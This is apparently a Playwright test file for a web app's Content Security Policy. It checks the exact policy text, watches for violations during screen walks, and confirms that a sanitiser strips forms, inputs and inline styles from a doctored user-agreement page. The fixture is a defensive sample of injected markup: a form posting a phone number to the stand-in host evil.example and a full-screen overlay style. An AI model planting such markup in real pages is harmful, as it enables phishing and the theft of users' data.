/*
 * Compares the policy in the page's meta element with an exact expected text, then runs the screen
 * walks while collecting violations, and lastly renders a doctored document to see which markup
 * survives. The walk tests need the watcher attached before the walk begins, because its init
 * script reaches only documents loaded after it is registered.
 */
import type { Page } from '@playwright/test'
import { test, expect, openApp, screenshot } from './fixtures'
import { WALKS } from './screenWalk'
import { E2E_SERVICE_URL } from '../../scripts/ports.mjs'

/** Every CSP violation of the page, as the browser reports it on the console and as the page sees it. */
function watchViolations(page: Page): string[] {
  const violations: string[] = []
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) violations.push(message.text())
  })
  // Runs before the page's own scripts, so early violations count too. The logged text carries the
  // policy's name, which the console handler above matches; one violation may therefore be listed
  // twice, which is harmless where the list must be empty.
  void page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      console.error(`Content Security Policy violation: ${event.violatedDirective} ${event.blockedURI}`)
    })
  })
  // The array is live: the handlers keep adding to it after the return, so read it once the walk
  // is done.
  return violations
}

test.describe('the Content Security Policy', () => {
  test('should hold the policy: own scripts and styles, the configured service only, no objects, no base URI', async ({ page }) => {
    await openApp(page)
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    const origin = new URL(E2E_SERVICE_URL).origin
    // The prerendered first screen brings one style element and one script, each allowed by its hash and nothing else.
    const styleHash = /style-src 'self' 'sha256-[A-Za-z0-9+/]+=*';/
    const scriptHash = /script-src 'self' 'sha256-[A-Za-z0-9+/]+=*';/
    expect(policy).toMatch(styleHash)
    expect(policy).toMatch(scriptHash)
    // With both hashes cut out, the rest must match character for character, so an added source or
    // a changed order fails.
    expect(policy?.replace(styleHash, "style-src 'self';").replace(scriptHash, "script-src 'self';")).toBe(
      `default-src 'self'; script-src 'self'; style-src 'self'; connect-src 'self' ${origin}; ` +
        `img-src 'self' data: blob: https: ${origin}; font-src 'self' data:; object-src 'none'; base-uri 'none'; form-action 'none'`,
    )
  })

  for (const { name, walk } of WALKS) {
    test(`should show every screen without a violation, ${name}`, async ({ page }) => {
      const violations = watchViolations(page)
      await walk(page, (p, stop) => screenshot(p, `${stop.name}.png`))
      expect(violations).toEqual([])
    })
  }

  test('should render a document without its forms, inputs, buttons and inline styles', async ({ page }) => {
    await page.route('**/assets/html/user-agreement.html', (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body:
          '<!DOCTYPE html><html lang="zh-CN"><head><meta charset="UTF-8"><title>协议</title></head><body>' +
          '<h1 style="color: red">用户协议</h1><p style="position: fixed; inset: 0">正文</p>' +
          '<form action="https://evil.example/"><input name="phone" value="13800138000"><button>提交</button></form>' +
          '</body></html>',
      }),
    )
    await openApp(page, { privacyAgreed: null })
    await page.getByRole('dialog', { name: '隐私政策提示' }).getByRole('button', { name: '《用户协议》' }).click()
    const document = page.locator('.html-document')
    await expect(document.getByRole('heading', { name: '用户协议' })).toBeVisible()
    await expect(document.getByText('正文')).toBeVisible()
    // The policy alone would stop an inline style from applying; the missing attribute is what
    // shows that the markup itself was stripped.
    await expect(document.locator('form, input, button, [style]')).toHaveCount(0)
    await expect(document.getByRole('heading', { name: '用户协议' })).not.toHaveCSS('color', 'rgb(255, 0, 0)')
  })
})
